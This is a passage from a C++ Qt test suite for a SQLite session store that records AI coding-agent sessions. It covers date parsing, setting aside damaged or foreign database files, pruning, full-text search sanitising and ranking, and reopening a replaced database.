    QVERIFY(!reloaded[0]->permissionTextWhole());
}

// A long text is written once, not at every save of its session.
void TestSessionStore::toolTextIsWrittenWhenItChanges()
{
    const auto storedText = [this] {
        return value(path(), QStringLiteral("SELECT tool_text FROM sessions WHERE id = 'w'")).toString();
    };
    auto session = makeSession(QStringLiteral("w"));
    session->setToolText(QStringLiteral("make test"), true, QStringLiteral("make test"));
    store().save(*session);
    QCOMPARE(storedText(), QStringLiteral("make test"));
    // Changes the column behind the store's back. The next save only changes the message, so if
    // the planted text survives, the store did not write the tool text again.
    QVERIFY(exec(path(), QStringLiteral("UPDATE sessions SET tool_text = 'written once' WHERE id = 'w'")));
    session->setLastMessage(QStringLiteral("running"));
    store().save(*session);
    QCOMPARE(storedText(), QStringLiteral("written once"));
    session->setToolText(QStringLiteral("make lint"), true, QStringLiteral("make lint"));
    // A new tool text is a change, so this save overwrites the planted value.
    store().save(*session);
    QCOMPARE(storedText(), QStringLiteral("make lint"));
}

void TestSessionStore::loadsTheLastDayNewestFirst()
{
    // Sessions last updated 23 hours, 25 hours, 1 hour and 1 minute before the fixed clock, and
    // one of them has a different agent tool.
    store().save(*makeSession(QStringLiteral("23h"), fakeNow.addSecs(-23 * 3600)));
    store().save(*makeSession(QStringLiteral("25h"), fakeNow.addSecs(-25 * 3600)));
    store().save(*makeSession(QStringLiteral("1h"), fakeNow.addSecs(-3600)));
    auto codex = makeSession(QStringLiteral("codex"), fakeNow.addSecs(-60));
    codex->setAgentTool(AgentTool::codex);
    store().save(*codex);

    QStringList ids;
    for (const auto& session : store().loadAll())
        ids.append(session->id());
    // Only sessions updated within the last day are loaded, newest first. The 25-hour one is left
    // out but stays in the table, as the count of 4 shows.
    QCOMPARE(ids, (QStringList{"codex", "1h", "23h"}));
    QVERIFY(logText().contains(QStringLiteral("SessionStore: loaded 3 sessions from DB")));
    QCOMPARE(value(path(), QStringLiteral("SELECT count(*) FROM sessions")).toInt(), 4);

    // Passing an agent tool narrows the same last-day load to sessions of that tool.
    const auto onlyCodex = store().loadAll(AgentTool::codex);
    QCOMPARE(onlyCodex.size(), size_t(1));
    QCOMPARE(onlyCodex[0]->id(), QStringLiteral("codex"));
}

void TestSessionStore::readsStoredTexts_data()
{
    QTest::addColumn<QString>("status");       // SQL literal
    QTest::addColumn<QString>("agentTool");    // SQL literal
    QTest::addColumn<QString>("createdAt");
    QTest::addColumn<QString>("endedAt");      // SQL literal
    QTest::addColumn<SessionState>("state");
    QTest::addColumn<AgentTool>("tool");
    QTest::addColumn<bool>("startedIsNow");
    QTest::addColumn<bool>("isAlive");
    QTest::addColumn<bool>("hasEndedAt");

    // The stored date form. Rows that use it keep 11:00 as their start; the one row that breaks it
    // falls back to the clock.
    const QString good = QStringLiteral("2026-03-10T11:00:00.000Z");
    // A NULL status is read as launching.
    QTest::newRow("NULL status reads launching")
        << "NULL" << "'claude-code'" << good << "NULL" << SessionState::launching << AgentTool::claudeCode << false
        << true << false;
    // Older status words are mapped when read: 'active' becomes working and 'waiting_input'
    // becomes hasQuestion.
    QTest::newRow("active reads working") << "'active'" << "'codex'" << good << "NULL" << SessionState::working
                                          << AgentTool::codex << false << true << false;
    QTest::newRow("waiting_input alias") << "'waiting_input'" << "'aider'" << good << "NULL"
                                         << SessionState::hasQuestion << AgentTool::aider << false << true << false;
    // An agent-tool text the program does not know reads as unknown, and 'stopped' reads as ready.
    QTest::newRow("unknown tool") << "'stopped'" << "'cursor'" << good << "NULL" << SessionState::ready
                                  << AgentTool::unknown << false << true << false;
    // A created_at without milliseconds is not the stored form, so startedAt falls back to the
    // fixed clock.
    QTest::newRow("created_at without fraction reads now")
        << "'ready'" << "'claude-code'" << "2026-03-10T11:00:00Z" << "NULL" << SessionState::ready
        << AgentTool::claudeCode << true << true << false;
    QTest::newRow("ended_at readable") << "'ready'" << "'claude-code'" << good << "'2026-03-10T11:30:00.000Z'"
                                       << SessionState::ready << AgentTool::claudeCode << false << false << true;
    // ended_at holds text that is not a date: the session still counts as ended, but no end time
    // can be given.
    QTest::newRow("ended_at unreadable still ends")
        << "'ready'" << "'claude-code'" << good << "'yesterday'" << SessionState::ready << AgentTool::claudeCode
        << false << false << false;
}

void TestSessionStore::readsStoredTexts()
{
    QFETCH(QString, status);
    QFETCH(QString, agentTool);
    QFETCH(QString, createdAt);
    QFETCH(QString, endedAt);
    QFETCH(SessionState, state);
    QFETCH(AgentTool, tool);
    QFETCH(bool, startedIsNow);
    QFETCH(bool, isAlive);
    QFETCH(bool, hasEndedAt);

    // Inserted by hand with only six columns, so every other column is NULL or its default. That
    // shows how loadAll reads stored texts it did not write itself.
    QVERIFY(exec(path(), QStringLiteral("INSERT INTO sessions (id, agent_tool, status, created_at, updated_at, "
                                        "ended_at) VALUES ('r', %1, %2, '%3', '2026-03-10T11:59:00.000Z', %4)")
                             .arg(agentTool, status, createdAt, endedAt)));
    const auto loaded = store().loadAll();
    QCOMPARE(loaded.size(), size_t(1));
    QCOMPARE(loaded[0]->state(), state);
    QCOMPARE(loaded[0]->agentTool(), tool);
    // Expects 11:00 from created_at, or the fixed clock when the text could not be read.
    QCOMPARE(loaded[0]->startedAt(), startedIsNow ? fakeNow : QDateTime(QDate(2026, 3, 10), QTime(11, 0), Qt::UTC));
    QCOMPARE(loaded[0]->isAlive(), isAlive);
    QCOMPARE(loaded[0]->endedAt().has_value(), hasEndedAt);
    // A NULL cwd and a NULL pid read as absent.
    QCOMPARE(loaded[0]->cwd(), OptText());
    QCOMPARE(loaded[0]->pid(), std::nullopt);
}

void TestSessionStore::parsesOnlyTheOneDateForm_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<bool>("readable");

    // The only accepted form is four-digit year, month and day, a T, hours, minutes, seconds,
    // exactly three fraction digits, and Z.
    QTest::newRow("stored form") << "2026-03-10T12:00:00.250Z" << true;
    QTest::newRow("no fraction") << "2026-03-10T12:00:00Z" << false;
    QTest::newRow("two-digit fraction") << "2026-03-10T12:00:00.25Z" << false;
    QTest::newRow("six-digit fraction") << "2026-03-10T12:00:00.250000Z" << false;
    QTest::newRow("offset instead of Z") << "2026-03-10T12:00:00.250+00:00" << false;
    QTest::newRow("space separator") << "2026-03-10 12:00:00.250Z" << false;
    // A day the month does not have is refused even though its shape is right.
    QTest::newRow("impossible date") << "2026-02-30T12:00:00.250Z" << false;
    // Trailing white space is not trimmed: the whole text must match.
    QTest::newRow("trailing space") << "2026-03-10T12:00:00.250Z " << false;
    QTest::newRow("trailing line feed") << "2026-03-10T12:00:00.250Z\n" << false;
    QTest::newRow("empty") << "" << false;
}

void TestSessionStore::parsesOnlyTheOneDateForm()
{
    QFETCH(QString, text);
    QFETCH(bool, readable);
    // parseDateText is static, so it is tested without any store or database.
    const auto parsed = SessionStore::parseDateText(text);
    QCOMPARE(parsed.has_value(), readable);
    // Formatting the parsed value must give back the same text, so the stored form reads and
    // writes without change.
    if (readable)
        QCOMPARE(SessionStore::dateText(*parsed), text);
}

void TestSessionStore::closedStoreDoesNothing()
{
    store().save(*makeSession(QStringLiteral("a")));
    store().close();
    // The log is read after close, so any logging from the calls below would show as a difference.
    const QString before = logText();
    // Every call after close returns nothing, writes nothing and logs nothing.
    store().save(*makeSession(QStringLiteral("b")));
    QVERIFY(store().loadAll().empty());
    QVERIFY(store().recentSessions(20).isEmpty());
    QVERIFY(store().search(QStringLiteral("fix"), 20).isEmpty());
    QVERIFY(store().indexedSessionIDs().isEmpty());
    QCOMPARE(logText(), before);
    // Only the row saved before close is in the file.
    QCOMPARE(value(path(), QStringLiteral("SELECT count(*) FROM sessions")).toInt(), 1);
}

void TestSessionStore::unopenableDatabaseIsLogged()
{
    // The folder does not exist, so the database cannot be opened.
    const QString missing = m_dir->filePath(QStringLiteral("no/such/folder/tov.db"));
    // Made without a clock argument, so it uses the store's default clock.
    SessionStore broken(missing);
    broken.open();
    // The log line ends with the path that failed, so a user can find it.
    QVERIFY(logText().contains(QStringLiteral("SessionStore: failed to open DB at ") + missing));
    // After a failed open, save and loadAll behave as on a closed store: nothing is written and
    // nothing is loaded.
    broken.save(*makeSession(QStringLiteral("x")));
    QVERIFY(broken.loadAll().empty());
}

// What open finds at the database's path, and what it does before its first write: a database that is not
// Tov's or not sound goes aside with its log, a log that is not the database's goes aside alone, and what
// is sound stays as it is. Nothing is deleted, the user is told, and the store works on.
void TestSessionStore::unusableFilesAreSetAside_data()
{
    QTest::addColumn<QString>("found");
    QTest::addColumn<QString>("setAside");      // "database" (with its log), "log" or "nothing"
    QTest::addColumn<QString>("reason");        // part of what the user is told
    QTest::addColumn<QStringList>("sessions");  // the rows the store then holds

    // The three sessions that the damaged-log, own-log and link cases start with.
    const QStringList three{"one", "two", "three"};
    // Another program's database is moved aside with its log, and the store starts empty at the
    // path.
    QTest::newRow("another program's database") << "other program" << "database" << "another program's database"
                                                << QStringList();
    // A symbolic link whose target is missing counts as an unusable database.
    QTest::newRow("a link to nothing") << "dangling link" << "database" << "a link to nothing" << QStringList();
    // Only the log is damaged, so the log goes aside and the three sessions are read from the
    // database.
    QTest::newRow("a log with a damaged header") << "damaged log" << "log" << "its header is damaged" << three;
    QTest::newRow("a log beside no database") << "lone log" << "log" << "there is no database beside it"
                                              << QStringList();
    QTest::newRow("a sound database and its own log") << "own log" << "nothing" << "" << three;
    // An empty file is kept and used as a new database, with no notice.
    QTest::newRow("an empty file") << "empty" << "nothing" << "" << QStringList();
    // A link to a sound database elsewhere is followed, and its three sessions are used.
    QTest::newRow("a link to a database elsewhere") << "link" << "nothing" << "" << three;
}

void TestSessionStore::unusableFilesAreSetAside()
{
    QFETCH(QString, found);
    QFETCH(QString, setAside);
    QFETCH(QString, reason);
    QFETCH(QStringList, sessions);

    // Its own folder, apart from the one init made, so the prepared files are the only files
    // present when open looks at the path.
    QTemporaryDir dir;
    const QString db = dir.filePath(QStringLiteral("tov.db"));
    const QString wal = db + QStringLiteral("-wal");
    const QStringList three{"one", "two", "three"};
    if (found == QLatin1String("other program")) {
        QVERIFY(unusable::runSql(db, "CREATE TABLE notes (text TEXT); INSERT INTO notes VALUES ('mine');"));
    } else if (found == QLatin1String("dangling link")) {
        QVERIFY(unusable::make(db, found));
    } else if (found == QLatin1String("damaged log") || found == QLatin1String("lone log")) {
        if (found == QLatin1String("damaged log"))
            QVERIFY(unusable::writeTovDatabase(db, three));
        QVERIFY(unusable::writeForeignLog(wal));
        if (found == QLatin1String("damaged log")) {
            // One byte of the log header is overwritten, so the log belongs to the database but is
            // no longer sound.
            QFile log(wal);
            QVERIFY(log.open(QIODevice::ReadWrite) && log.seek(12));
            QVERIFY(log.putChar(char(0x5a)));
        }
    } else if (found == QLatin1String("own log")) {
        // The last sessions are in the log alone, as Tov leaves them when it is killed.
        const QString running = dir.filePath(QStringLiteral("running.db"));
        SessionStore store(running);
        store.open();
        for (const QString& id : three)
            store.save(*makeSession(id, QDateTime::currentDateTimeUtc()));
        QVERIFY(QFile::copy(running, db));
        QVERIFY(QFile::copy(running + QStringLiteral("-wal"), wal));
    } else if (found == QLatin1String("empty")) {
        QFile empty(db);
        QVERIFY(empty.open(QIODevice::WriteOnly));
    } else if (found == QLatin1String("link")) {
        const QString elsewhere = dir.filePath(QStringLiteral("elsewhere.db"));
        QVERIFY(unusable::writeTovDatabase(elsewhere, three));
        QVERIFY(QFile::link(elsewhere, db));
    }
    // The shape of each file before open, so a file set aside can be shown to be the same file,
    // unchanged.
    const QString databaseBefore = unusable::shapeOf(db);
    const QString logBefore = unusable::shapeOf(wal);
    // Notices from earlier tests may still be listed, so only those added after this point are
    // counted.
    const QStringList noticesBefore = UserNotices::shared().all();

    SessionStore store(db);
    store.open();

    // QDir::System is included so that a symbolic link set aside is listed even when its target is
    // missing.
    const QStringList kept = QDir(dir.path()).entryList({QStringLiteral("tov.db*.unusable-*")},
                                                        QDir::AllEntries | QDir::System | QDir::NoDotAndDotDot);
    const QStringList told = UserNotices::shared().all().mid(noticesBefore.size());
    if (setAside == QLatin1String("nothing")) {
        QCOMPARE(kept, QStringList());
        QCOMPARE(told, QStringList());
        // The empty file is left out of the shape check because open is free to write a new
        // database into it.
        if (found != QLatin1String("empty"))
            QCOMPARE(unusable::shapeOf(db), databaseBefore);
    } else {
        // A file set aside keeps its name and gains ".unusable-" followed by eight digits, a dash
        // and six digits. Exactly one such name must exist for the kind of file that was set
        // aside.
        const QString main = setAside == QLatin1String("database") ? QStringLiteral("tov.db.unusable-")
                                                                    : QStringLiteral("tov.db-wal.unusable-");
        const QStringList keptMain = kept.filter(QRegularExpression(QLatin1Char('^') + QRegularExpression::escape(main)
                                                                    + QStringLiteral("\\d{8}-\\d{6}$")));
        QVERIFY2(keptMain.size() == 1, qPrintable(kept.join(u' ')));
        const QString keptAs = dir.filePath(keptMain.first());
        QCOMPARE(unusable::shapeOf(keptAs), setAside == QLatin1String("database") ? databaseBefore : logBefore);
        if (setAside == QLatin1String("database")) {
            // With it its log, or the empty one SQLite made when the database was looked at.
            const QString keptLog = unusable::shapeOf(keptAs + QStringLiteral("-wal"));
            QVERIFY2(keptLog == logBefore || (logBefore == QLatin1String("none") && keptLog.endsWith(QLatin1String(" 0"))),
                     qPrintable(keptLog));
        }
        // One notice only. It must give the reason and the full path of the kept file, so the user
        // can find it.
        QCOMPARE(told.size(), 1);
        QVERIFY2(told.first().contains(reason) && told.first().contains(keptAs), qPrintable(told.first()));
        QVERIFY(logText().contains(QStringLiteral("SessionStore: set aside ")));
        // Dismissed so that later tests using the shared notice list don't count this one.
        UserNotices::shared().dismiss(told.first());
    }

    // The store works on, on what was kept or on a new database.
    QStringList ids;
    for (const auto& session : store.loadAll())
        ids.append(session->id());
    ids.sort();
    QStringList expected = sessions;
    expected.sort();
    QCOMPARE(ids, expected);
    // A save after opening works, and it adds one row to whatever the store started with.
    store.save(*makeSession(QStringLiteral("new"), QDateTime::currentDateTimeUtc()));
    QCOMPARE(store.loadAll().size(), size_t(sessions.size() + 1));
}

void TestSessionStore::pruneKeepsNewestRowsAndTheirIndexRows()
{
    // 1,001 rows, the oldest first, each with an index row, plus an index row whose session has no row.
    QString sql = QStringLiteral("BEGIN;");
    for (int i = 0; i < 1001; ++i) {
        const QString id = QStringLiteral("s%1").arg(i);
        // s0 is the oldest, 2000 seconds before the fixed clock. Each next id is a second newer,
        // up to s1000 at 1000 seconds before.
        const QString updated = SessionStore::dateText(fakeNow.addSecs(i - 2000));
        sql += QStringLiteral("INSERT INTO sessions (id, created_at, updated_at) VALUES ('%1', '%2', '%2');"
                              "INSERT INTO session_search (session_id, prompts) VALUES ('%1', 'p');")
                   .arg(id, updated);
    }
    // The one transaction makes the 2003 inserts a single write instead of one per statement.
    sql += QStringLiteral("INSERT INTO session_search (session_id, prompts) VALUES ('orphan', 'p'); COMMIT;");
    QVERIFY(exec(path(), sql));

    // With 1001 rows and a cap of 1000, only s0 goes, and its index row goes with it. The orphan
    // index row stays, so the index keeps 1000 plus 1 rows.
    store().prune(1000, {});
    QCOMPARE(value(path(), QStringLiteral("SELECT count(*) FROM sessions")).toInt(), 1000);
    QCOMPARE(value(path(), QStringLiteral("SELECT count(*) FROM sessions WHERE id = 's0'")).toInt(), 0);
    QCOMPARE(value(path(), QStringLiteral("SELECT count(*) FROM session_search WHERE session_id = 's0'")).toInt(), 0);
    QCOMPARE(value(path(), QStringLiteral("SELECT count(*) FROM session_search")).toInt(), 1001);
    QCOMPARE(value(path(), QStringLiteral("SELECT count(*) FROM session_search WHERE session_id = 'orphan'")).toInt(), 1);

    // s1000 is saved again at its own time with a context size, which gives it a session_context
    // row. s1 gets one planted directly.
    auto windowed = makeSession(QStringLiteral("s1000"), fakeNow.addSecs(1000 - 2000));
    windowed->setContextWindowSize(200'000);
    store().save(*windowed);
    QVERIFY(exec(path(), QStringLiteral("INSERT INTO session_context VALUES ('s1', 1000000)")));
    // A cap of 2 keeps s999 and s1000 (sorted as text, "s1000" comes first). s1's context row goes
    // with its session, so only s1000's remains.
    store().prune(2, {});
    QCOMPARE(query(path(), QStringLiteral("SELECT id FROM sessions ORDER BY id")), (Rows{{"s1000"}, {"s999"}}));
    QCOMPARE(query(path(), QStringLiteral("SELECT session_id FROM session_context")), (Rows{{"s1000"}}));

    // Sessions in use stay whatever their age, and the cap counts the others: the newest of them stays.
    store().save(*makeSession(QStringLiteral("alive"), fakeNow.addDays(-20)));
    store().updateSearchIndex(QStringLiteral("alive"), QStringLiteral("p"), std::nullopt, std::nullopt);
    // "alive" is 20 days old but protected, and the protected id with no row is ignored. The cap
    // of one then counts the unprotected rows, keeping s1000 and dropping s999.
    store().prune(1, {QStringLiteral("alive"), QStringLiteral("not stored")});
    QCOMPARE(query(path(), QStringLiteral("SELECT id FROM sessions ORDER BY id")), (Rows{{"alive"}, {"s1000"}}));
    QCOMPARE(value(path(), QStringLiteral("SELECT count(*) FROM session_search WHERE session_id = 'alive'")).toInt(), 1);
}

void TestSessionStore::searchExpression_data()
{
    QTest::addColumn<QString>("query");
    QTest::addColumn<QString>("expression");

    // Each piece becomes a quoted phrase with a trailing *, so it matches as a prefix and FTS5
    // operators in the user's text are taken as plain words.
    QTest::newRow("words") << "fix build" << "\"fix\"* \"build\"*";
    // A hyphen, a plus sign and parentheses split pieces apart.
    QTest::newRow("hyphen, plus and parentheses") << "foo-bar (baz)+qux" << "\"foo\"* \"bar\"* \"baz\"* \"qux\"*";
    // Quotes, braces, colons and carets are removed, and what is left around them joins into one
    // piece.
    QTest::newRow("removed characters") << "a\"b{c}d:e^f" << "\"abcdef\"*";
    // A period is kept, so a file name stays one piece.
    QTest::newRow("file name stays one piece") << "main.cpp" << "\"main.cpp\"*";
    // Only spaces split pieces: the tab stays inside the quoted piece.
    QTest::newRow("tab stays inside a piece") << "a\tb c" << "\"a\tb\"* \"c\"*";
    // When no piece is left, the expression is empty. searchFinds shows that such a query finds
    // nothing.
    QTest::newRow("spaces only") << "   " << "";
    QTest::newRow("removed characters only") << "\"(){}:^" << "";
    QTest::newRow("hyphens only") << "- - +" << "";
}

void TestSessionStore::searchExpression()
{
    QFETCH(QString, query);
    QFETCH(QString, expression);
    QCOMPARE(SessionStore::searchExpression(query), expression);
}

void TestSessionStore::searchFinds_data()
{
    QTest::addColumn<QString>("query");
    QTest::addColumn<QStringList>("ids");

    QTest::newRow("prefix") << "refact" << QStringList{"cpp"};
    QTest::newRow("mixed case") << "REFACTOR" << QStringList{"cpp"};
    QTest::newRow("file name with a period") << "main.cpp" << QStringList{"cpp"};
    QTest::newRow("path piece") << "src/app" << QStringList{"cpp"};
    // The apostrophe is kept inside the quoted piece, and the prompt containing the same word is
    // found.
    QTest::newRow("apostrophe") << "can't" << QStringList{"py"};
    QTest::newRow("operator word is a word") << "AND" << QStringList{"py"};
    QTest::newRow("NEAR is a word") << "near" << QStringList{"py"};
    // Every piece must match: the two words are in different sessions, so none is found.
    QTest::newRow("both words required") << "tests refactor" << QStringList{};
    // The pieces may match different columns of one row, here the prompts and the branch.
    QTest::newRow("words in different columns") << "refactor feature" << QStringList{"cpp"};
    QTest::newRow("tool history") << "Edit" << QStringList{"cpp"};
    QTest::newRow("project name") << "webapp" << QStringList{"py"};
    // A piece of punctuation only drops out, so the other piece still finds its session.
    QTest::newRow("punctuation-only piece is ignored") << "main ." << QStringList{"cpp"};
    QTest::newRow("no match") << "kubernetes" << QStringList{};
    QTest::newRow("spaces only") << "   " << QStringList{};
}

void TestSessionStore::searchFinds()
{
    QFETCH(QString, query);
    QFETCH(QStringList, ids);

    // Two indexed sessions. One has a branch, a path-like prompt, three tools and a summary. The
    // other has its own project name and a prompt holding FTS5 operator words.
    auto cpp = makeSession(QStringLiteral("cpp"));
    cpp->setGitBranch(QStringLiteral("feature/login"));
    store().save(*cpp);
    store().updateSearchIndex(QStringLiteral("cpp"), QStringLiteral("refactor src/app/main.cpp"),
                              QStringLiteral("Read Edit Bash"), QStringLiteral("done"));
    auto py = makeSession(QStringLiteral("py"));
    py->setProjectName(QStringLiteral("webapp"));
    store().save(*py);
    store().updateSearchIndex(QStringLiteral("py"), QStringLiteral("I can't run the tests AND lint, near the end"),
                              std::nullopt, std::nullopt);

    const QString before = logText();
    QStringList found;
    for (const SessionSearchResult& result : store().search(query, 20))
        found.append(result.session->id());
    QCOMPARE(found, ids);
    // No log line was written, so none of these queries made FTS5 fail, operator words included.
    QCOMPARE(logText(), before);
}

void TestSessionStore::searchRanksByRelevanceAndJoinsRows()
{
    // r1 says "deploy" most often, so it should rank best.
    const QStringList prompts = {QStringLiteral("deploy the service"),
                                 QStringLiteral("deploy deploy deploy: fix the deploy script"),
                                 QStringLiteral("write docs, then deploy")};
    for (int i = 0; i < prompts.size(); ++i) {
        const QString id = QStringLiteral("r%1").arg(i);
        store().save(*makeSession(id));
        store().updateSearchIndex(id, prompts[i], std::nullopt, QStringLiteral("summary %1").arg(i));
    }
    // An index row without a session row never appears.
    store().importTranscriptEntry({QStringLiteral("ghost"), QStringLiteral("/p"), QStringLiteral("p"), std::nullopt,
                                   QStringLiteral("deploy deploy deploy deploy deploy"), QString(), std::nullopt,
                                   std::nullopt, std::nullopt, QStringLiteral("/p/ghost.jsonl")});

    // "ghost" says "deploy" more often than any other entry, but it has no session row, so only
    // three results come back.
    const QList<SessionSearchResult> results = store().search(QStringLiteral("deploy"), 20);
    QCOMPARE(results.size(), 3);
    QCOMPARE(results[0].session->id(), QStringLiteral("r1"));
    QCOMPARE(results[0].snippet, OptText("summary 1"));
    // A lower rank is the better match, as FTS5 ranks. r1 comes first with a strictly lower rank,
    // and the snippet is that row's summary.
    QVERIFY(results[0].rank < results[1].rank);
    QVERIFY(results[1].rank <= results[2].rank);
    // The limit caps the number of results.
    QCOMPARE(store().search(QStringLiteral("deploy"), 1).size(), 1);
}

void TestSessionStore::recentSessionsAndReindexing()
{
    // Sessions updated 2 hours, 1 minute and 30 hours before the fixed clock. The 30-hour one is
    // also ended.
    store().save(*makeSession(QStringLiteral("old"), fakeNow.addSecs(-7200)));
    store().save(*makeSession(QStringLiteral("new"), fakeNow.addSecs(-60)));
    auto ended = makeSession(QStringLiteral("ended"), fakeNow.addSecs(-30 * 3600));
    ended->setEndedAt(fakeNow.addSecs(-30 * 3600));
    store().save(*ended);
    // The second update replaces old's index row instead of adding one, so one row remains and
    // "first" is no longer found.
    store().updateSearchIndex(QStringLiteral("old"), QStringLiteral("first"), std::nullopt, QStringLiteral("one"));
    store().updateSearchIndex(QStringLiteral("old"), QStringLiteral("second"), std::nullopt, QStringLiteral("two"));
    // No session row exists for "missing", so no index row is written for it.
    store().updateSearchIndex(QStringLiteral("missing"), QStringLiteral("x"), std::nullopt, std::nullopt);

    QCOMPARE(value(path(), QStringLiteral("SELECT count(*) FROM session_search WHERE session_id = 'old'")).toInt(), 1);
    QCOMPARE(value(path(), QStringLiteral("SELECT count(*) FROM session_search WHERE session_id = 'missing'")).toInt(), 0);
    QVERIFY(store().search(QStringLiteral("first"), 20).isEmpty());

    // recentSessions also lists the ended session from 30 hours ago, unlike loadAll's last-day
    // window. The list is newest first.
    QList<SessionSearchResult> recent = store().recentSessions(20);
    QCOMPARE(recent.size(), 3);
    QCOMPARE(recent[0].session->id(), QStringLiteral("new"));
    // A session without an index row has no snippet. An indexed one gets its summary, with rank 0
    // because no query was ranked.
    QCOMPARE(recent[0].snippet, OptText());
    QCOMPARE(recent[1].snippet, OptText("two"));
    QCOMPARE(recent[1].rank, 0.0);
    QCOMPARE(recent[2].session->id(), QStringLiteral("ended"));
    QVERIFY(!recent[2].session->isAlive());
    QCOMPARE(store().recentSessions(1).size(), 1);

    // An imported entry adds a second index row for a session that has one: it is then listed twice.
    store().importTranscriptEntry({QStringLiteral("old"), QStringLiteral("/elsewhere"), QStringLiteral("other"),
                                   std::nullopt, QStringLiteral("third"), QString(), std::nullopt,
                                   QStringLiteral("2026-01-01T00:00:00.000Z"), std::nullopt, QStringLiteral("/t.jsonl")});
    recent = store().recentSessions(20);
    QCOMPARE(recent.size(), 4);
    QCOMPARE(recent[1].session->id(), QStringLiteral("old"));
    QCOMPARE(recent[2].session->id(), QStringLiteral("old"));
    // The import leaves the existing session row alone: its project dir is the one from the save,
    // not the entry's.
    QCOMPARE(value(path(), QStringLiteral("SELECT project_dir FROM sessions WHERE id = 'old'")).toString(),
             QStringLiteral("/work/app"));
}

// The one-time re-index replaces a session's index rows with what its transcript holds: whatever search
// found in them before (a word past the 500th character of a prompt, a prompt or tool the transcript lacks,
// the agent's last message) it still finds, and nothing is listed twice.
void TestSessionStore::reimportKeepsWhatSearchFound()
{
    store().save(*makeSession(QStringLiteral("r")));
    // 600 x's come first, so "pelican" starts past the 500th character of this prompt.
    const QString longPrompt = QString(600, u'x') + QStringLiteral(" pelican");
    store().updateSearchIndex(QStringLiteral("r"), QStringLiteral("feed the zebras\n") + longPrompt,
                              QStringLiteral("Bash WebFetch"), QStringLiteral("Done: refactored the aviary"));
    // The transcript lacks the long prompt, WebFetch and the old summary. It adds a prompt, the
    // Edit tool, and a summary of its own.
    store().reimportTranscriptEntry({QStringLiteral("r"), QStringLiteral("/work/app"), QStringLiteral("app"),
                                     std::nullopt, QStringLiteral("feed the zebras\ncount the ostriches"),
                                     QStringLiteral("Bash Edit"), QStringLiteral("feed the zebras"),
                                     QStringLiteral("2026-01-01T00:00:00.000Z"), std::nullopt, QStringLiteral("/t.jsonl")});
    for (const char* words : {"zebras", "ostriches", "pelican", "WebFetch", "Edit", "refactored", "app"}) {
        const QList<SessionSearchResult> found = store().search(QLatin1String(words), 10);
        QVERIFY2(found.size() == 1 && found.first().session->id() == QLatin1String("r"), words);
    }
    // Prompts are the transcript's lines followed by the old lines it lacked. "feed the zebras"
    // appears once.
    QCOMPARE(value(path(), QStringLiteral("SELECT prompts FROM session_search")).toString(),
             QStringLiteral("feed the zebras\ncount the ostriches\n") + longPrompt);
    // Tools are the transcript's, followed by any old tool missing from them, with no repeats.
    QCOMPARE(value(path(), QStringLiteral("SELECT tool_history FROM session_search")).toString(),
             QStringLiteral("Bash Edit WebFetch"));
    QCOMPARE(store().recentSessions(10).size(), 1);
    // The summary searched and shown stays the old one, not the transcript's.
    QCOMPARE(store().recentSessions(10).first().snippet, OptText("Done: refactored the aviary"));
}

void TestSessionStore::replacedDatabaseIsOpenedAgain_data()
{
    QTest::addColumn<QString>("change");
    QTest::addColumn<QStringList>("storedAfter");  // the ids the path holds once a session was saved

    QTest::newRow("its folder removed") << "folder removed" << QStringList{"later"};
    QTest::newRow("the database removed, its log left") << "database removed" << QStringList{"later"};
    QTest::newRow("moved away") << "moved" << QStringList{"later"};
    // A sound database with a session "backup" is used as it is, so that row and the later save
    // are both there.
    QTest::newRow("a backup of Tov's put in its place") << "backup" << QStringList{"backup", "later"};
    // Garbage at the path is set aside like any unusable file, and a new database is made in its
    // place.
    QTest::newRow("garbage put in its place") << "garbage" << QStringList{"later"};
}

// The database removed or replaced while the store has it open: the next write notices, opens the path again
// as at start (the folder made again, what cannot be used there set aside, a sound database of Tov's used),
// writes there, and says so to the registry (takeReplaced) and once to the user. Nothing is written into the
// file gone from the path, and a write-ahead log at the path that is not the old database's stays.
void TestSessionStore::replacedDatabaseIsOpenedAgain()
{
    QFETCH(QString, change);
    QFETCH(QStringList, storedAfter);
    store().save(*makeSession(QStringLiteral("earlier")));
    // Nothing has been replaced yet, so takeReplaced reports false.
    QVERIFY(!store().takeReplaced());
    const QString folder = QFileInfo(path()).path();
    const QStringList noticesBefore = UserNotices::shared().all();
    if (change == QLatin1String("folder removed")) {
        QVERIFY(QDir(folder).removeRecursively());
    } else if (change == QLatin1String("database removed")) {
        QVERIFY(QFile::remove(path()));
    } else if (change == QLatin1String("moved")) {
        QVERIFY(QFile::rename(path(), path() + QStringLiteral(".old")));
    } else {
        QTemporaryDir other;
        const QString replacement = other.filePath(QStringLiteral("tov.db"));
        if (change == QLatin1String("backup"))
            QVERIFY(unusable::writeTovDatabase(replacement, {QStringLiteral("backup")}));
        else
            QVERIFY(unusable::writeGarbage(replacement, 8192));
        // rename swaps a new file into the path at once, while the store still holds the old file
        // open.
        QVERIFY(::rename(QFile::encodeName(replacement).constData(), QFile::encodeName(path()).constData()) == 0);
    }

    store().save(*makeSession(QStringLiteral("later")));
    // takeReplaced reports the reopen once and then clears, so the registry acts on it once.
    QVERIFY(store().takeReplaced());
    QVERIFY(!store().takeReplaced());
    // Only the expected ids are at the path. "earlier" went with the old file.
    QCOMPARE(query(path(), QStringLiteral("SELECT id FROM sessions ORDER BY id")).size(), storedAfter.size());
    for (const QString& id : storedAfter)
        QCOMPARE(value(path(), QStringLiteral("SELECT count(*) FROM sessions WHERE id = '%1'").arg(id)).toInt(), 1);
    QStringList told = UserNotices::shared().all().mid(noticesBefore.size());
    QVERIFY2(!told.filter(QStringLiteral("Tov's database ") + path() + QStringLiteral(" was removed or replaced while "
                                                                                     "Tov ran")).isEmpty(),
             qPrintable(told.join(u'\n')));
    // Only garbage is set aside: the old database's own log is no other's to keep.
    QVERIFY2(told.size() == (change == QLatin1String("garbage") ? 2 : 1), qPrintable(told.join(u'\n')));
    // The file moved away holds what was written to it, and nothing after.
    if (change == QLatin1String("moved")) {
        const QString moved = path() + QStringLiteral(".old");
        QCOMPARE(query(moved, QStringLiteral("SELECT id FROM sessions")), (Rows{{"earlier"}}));
    }

    // Told once: the next writes go on into the new file.
    store().save(*makeSession(QStringLiteral("last")));
    QVERIFY(!store().takeReplaced());
    QCOMPARE(value(path(), QStringLiteral("SELECT count(*) FROM sessions WHERE id = 'last'")).toInt(), 1);
    for (const QString& notice : UserNotices::shared().all().mid(noticesBefore.size()))
        UserNotices::shared().dismiss(notice);
}

void TestSessionStore::failedIndexInsertKeepsOldRow()
{
